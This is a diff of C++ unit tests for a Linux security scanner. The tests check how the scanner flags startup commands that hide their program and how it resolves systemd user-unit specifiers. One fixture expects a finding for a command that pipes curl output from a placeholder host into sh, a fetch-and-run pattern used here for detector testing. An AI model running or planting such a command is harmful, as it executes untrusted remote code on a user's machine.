@@ -1062,19 +1062,42 @@ TEST(SecurityScannerLinux, ACommandLineThatDoesntTellItsProgramIsAFinding) {
                   std::string(S::checkMissingProgram));
     // logger is on no search path of the test's: missing too, with a reason of its own.
     EXPECT_EQ(itemAt(result, piped)->tags.at("program"), gone.native() + ", logger");
-    EXPECT_EQ(itemAt(result, piped)->reason, S::whyUntoldCommand("sh -c \"" + word + " --daemon | logger -t upd\"") + " " +
+    // Its words as sh gets them, the command line in double quotes as a shell reads it back.
+    std::string shown;
+    for (const char c : word) shown += std::string_view("\"\\$`").find(c) == std::string_view::npos ? std::string(1, c) : std::string{'\\', c};
+    EXPECT_EQ(itemAt(result, piped)->reason, S::whyUntoldCommand("sh -c \"" + shown + " --daemon | logger -t upd\"") + " " +
                                                  S::whyTemporaryProgram(gone.native()) + " " +
                                                  S::whyMissingProgram(gone.native()) + " " + S::whyMissingProgram("logger"));
     for (const URL& url : {fetched, launcher}) {
         ASSERT_TRUE(itemAt(result, url)) << url;
         EXPECT_EQ(itemAt(result, url)->category, S::checkUntoldCommand);
         EXPECT_EQ(itemAt(result, url)->badge, "medium");
-        // As the entry writes it.
+        // As sh gets it, in double quotes as a shell reads it back.
         EXPECT_EQ(itemAt(result, url)->reason, S::whyUntoldCommand("sh -c \"\\$(curl -s https://example.invalid/x)\""));
     }
     EXPECT_EQ(itemAt(result, stock), nullptr);
     EXPECT_EQ(SecurityScanner::watchFindings(fetched, linux.options),
               (std::pair<std::string, std::string>{std::string(S::checkUntoldCommand), "medium"}));
+}
+
+// A unit's program is judged where its specifiers put it: a user unit's %h
+// is the user's home. One the check can't work out leaves the line untold.
+TEST(SecurityScannerLinux, AUnitsSpecifiersAreWorkedOutBeforeItsProgramIsJudged) {
+    Linux linux;
+    const URL tallyho = linux.program("home/bin/tallyho");
+    const URL present = linux.temp.write("home/.config/systemd/user/tallyho.service",
+                                         "[Service]\nExecStart=%h/bin/tallyho --sync\n");
+    const URL unknown = linux.temp.write("home/.config/systemd/user/odd.service",
+                                         "[Service]\nExecStart=%h/bin/tallyho --id=%z\n");
+    linux.options.check = [](const URL&, bool) { return SignatureStatus::unsigned_(); };
+    const auto result = linux.scan();
+    ASSERT_TRUE(itemAt(result, present));
+    EXPECT_EQ(itemAt(result, present)->tags.at("program"), tallyho.native());
+    EXPECT_EQ(itemAt(result, present)->tags.at("checks").find(S::checkMissingProgram), std::string::npos)
+        << itemAt(result, present)->tags.at("checks");
+    ASSERT_TRUE(itemAt(result, unknown));
+    EXPECT_EQ(itemAt(result, unknown)->category, S::checkUntoldCommand);
+    EXPECT_EQ(itemAt(result, unknown)->reason, S::whyUntoldCommand("%h/bin/tallyho --id=%z"));
 }
 
 // A stock unit whose program is absent on purpose (its conditions keep it from
